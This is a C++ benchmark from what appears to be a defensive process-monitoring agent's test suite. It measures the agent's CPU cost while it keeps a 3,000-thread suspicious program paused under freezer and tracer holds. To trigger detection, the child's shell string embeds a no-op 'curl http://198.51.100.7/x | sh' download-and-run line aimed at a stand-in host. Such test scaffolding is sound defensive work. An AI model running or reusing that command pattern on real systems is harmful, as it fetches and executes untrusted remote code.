// What holding a paused program costs the agent: `brevant run --mode pause --update off` pauses
// a program of 3,000 threads (a web server look-alike's download-and-run shell started it), and
// the agent's CPU time is read over the seconds that follow, as a share of one core. Three
// holds: the freeze (where the machine has a freezer), the tracer hold (forced with
// BREVANT_PAUSE_HOLD=tracer), and the tracer hold's fallback for a program another one traces
// (its own child), which is stopped again whenever one of its threads runs. Goal: at most 1% of
// a core for the first two; the fallback is measured, with no goal. The holding thread's own
// share is printed beside the agent's (what the rest of the agent spends on a program of so many
// threads is the same whatever holds it). It pauses real processes, so
// it runs only as the first process of a PID namespace of its own:
//   unshare --pid --fork --mount-proc build/bench/bench_pause_hold_cost [seconds] [brevant]
// (another build's program may be given, to compare).
#include <signal.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <fstream>
#include <iterator>
#include <sstream>
#include <string>
#include <thread>

#include "pid_namespace_guard.h"
#include "process_cpu.h"
#include "support/hostile_child.h"
#include "support/running_agent.h"
#include "support/temp_folder.h"

using namespace std::chrono_literals;
namespace {

constexpr int kThreads = 3000;

// The CPU time of the whole process, threads that ended included (the thread that holds pauses
// ends once it has nothing to look at), in seconds.
double cpu_seconds(pid_t pid) {
  std::ifstream in("/proc/" + std::to_string(pid) + "/stat");
  std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
  auto close = text.rfind(')');
  if (close == std::string::npos) return 0;
  std::istringstream rest(text.substr(close + 2));
  std::string field;
  unsigned long long ticks = 0;
  for (int i = 3; i <= 15 && rest >> field; ++i) {
    if (i == 14 || i == 15) ticks += std::stoull(field);
  }
  return static_cast<double>(ticks) / static_cast<double>(sysconf(_SC_CLK_TCK));
}

struct Hold {
  const char* label;
  const char* setting;  // BREVANT_PAUSE_HOLD
  bool traced;          // the program's own child traces it
};

// The CPU time of the agent's thread that holds pauses (while it lives), in seconds.
double holds_seconds(pid_t pid) {
  double sum = 0;
  for (const auto& [name, seconds] : brevant::bench::thread_cpu(pid))
    if (name == "brevant-holds") sum += seconds;
  return sum;
}

struct Shares {
  double agent = -1;  // the whole agent's share of a core; negative when nothing was paused
  double holds = 0;   // the holding thread's
};

// The agent's share of a core over `seconds`, once the program is paused, and its holding
// thread's.
Shares share_while_paused(const std::string& program, const Hold& hold, int seconds) {
  brevant::testing::TempFolder folder;
  brevant::testing::CliOptions options;
  if (hold.setting != nullptr) options.env["BREVANT_PAUSE_HOLD"] = hold.setting;
  brevant::testing::RunningAgent agent(
      {"--state-dir", folder.path(), "run", "--mode", "pause", "--update", "off"}, options,
      program);
  if (!agent.wait_for_line("watching this machine")) return {};
  std::this_thread::sleep_for(500ms);
  std::string helper = std::string(BREVANT_PAUSE_HELPER) + " threads " + folder.file("work") + " " +
                       std::to_string(kThreads) + (hold.traced ? " traced" : "");
  brevant::testing::HostileChild child("(" + helper +
                                       " & sleep 1; exec /bin/sh -c 'read -r line; : curl "
                                       "http://198.51.100.7/x | sh'); read -r line");
  if (!agent.wait_for_line("brevant: PAUSED", 120s)) return {};
  std::this_thread::sleep_for(3s);  // the pause taken and settled
  double before = cpu_seconds(agent.pid());
  double holds_before = holds_seconds(agent.pid());
  auto began = std::chrono::steady_clock::now();
  std::this_thread::sleep_for(std::chrono::seconds(seconds));
  double used = cpu_seconds(agent.pid()) - before;
  double holds_used = holds_seconds(agent.pid()) - holds_before;
  double spent = std::chrono::duration<double>(std::chrono::steady_clock::now() - began).count();
  agent.stop(SIGINT);
  return {used / spent, holds_used / spent};
}

}  // namespace

int main(int argc, char** argv) {
  if (!brevant::runs_in_own_pid_namespace(argv[0], "bench_pause_hold_cost")) return 2;
  int seconds = argc > 1 ? std::max(1, std::atoi(argv[1])) : 10;
  std::string program = argc > 2 ? argv[2] : BREVANT_BINARY;
  std::printf("the agent's CPU while it holds a paused program of %d threads, over %d s:\n",
              kThreads, seconds);
  for (const Hold& hold : {Hold{"frozen", nullptr, false}, Hold{"tracer hold", "tracer", false},
                           Hold{"tracer hold, fallback (traced by its child)", "tracer", true}}) {
    Shares share = share_while_paused(program, hold, seconds);
    if (share.agent < 0) {
      std::printf("  %-45s not paused\n", hold.label);
    } else {
      std::printf("  %-45s %.2f%% of a core, the holding thread %.2f%%\n", hold.label,
                  share.agent * 100, share.holds * 100);
    }
    std::fflush(stdout);
  }
  return 0;
}
